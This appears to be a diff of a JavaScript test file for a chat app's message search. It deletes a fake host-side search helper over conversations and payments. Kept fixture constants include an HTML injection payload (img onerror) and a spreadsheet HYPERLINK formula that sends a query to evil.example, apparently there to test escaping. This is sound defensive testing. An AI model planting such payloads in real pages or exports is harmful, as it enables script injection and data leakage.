@@ -12,36 +12,6 @@ const GID = 'grp_0123456789ab';
 const PWN = '<img src=x onerror="window.__pwned=1"> pizza <b>bold</b>';
 const FORMULA = '=HYPERLINK("http://evil.example/?q=pizza","pizza")';
 
-/**
- * search_history as the host answers it, over the fake's conversations:
- * texts (payments by memo and amount), newest first, the whole field as
- * the snippet.
- */
-function searchHost(fake, args) {
-  const q = String(args.query).trim().toLowerCase();
-  const out = [];
-  const look = (base, field, text, m, index) => {
-    const at = String(text).toLowerCase().indexOf(q);
-    if (at < 0) return false;
-    out.push({ ...base, index, id: null, ts: m.ts, field, snippet: String(text), hit: [at, at + q.length] });
-    return true;
-  };
-  for (const c of fake.convos.values()) {
-    c.msgs.forEach((m, index) => {
-      const base = { kind: 'direct', peer: c.peer, dir: m.dir, type: m.type };
-      if (m.type === 'payment') {
-        const pay = { ...base, cents: m.cents, verified: m.verified === true };
-        if (!look(pay, 'memo', m.memo ?? '', m, index)) look(pay, 'amount', (m.cents / 100).toFixed(2), m, index);
-      } else {
-        look(base, 'text', m.text, m, index);
-      }
-    });
-  }
-  for (const [gid, d] of fake.groupData) d.msgs.forEach((m, index) => look({ kind: 'group', group_id: gid, from: m.from }, 'text', m.text, m, index));
-  out.sort((a, b) => b.ts - a.ts);
-  return { results: out.slice(0, args.limit), more: out.length > args.limit, partial: false };
-}
-
 function world() {
   const fake = new FakeChat();
   fake.add('carol', { text: PWN, ts: NOW - 50 * MIN });
@@ -56,7 +26,6 @@ function world() {
     { from: 'carol', text: 'pizza at 8?', ts: NOW - 20 * MIN },
     { from: 'alice', text: 'the recipe is on the fridge', ts: NOW - 19 * MIN },
   ] });
-  fake.override.search_history = (args) => searchHost(fake, args);
   return fake;
 }
 
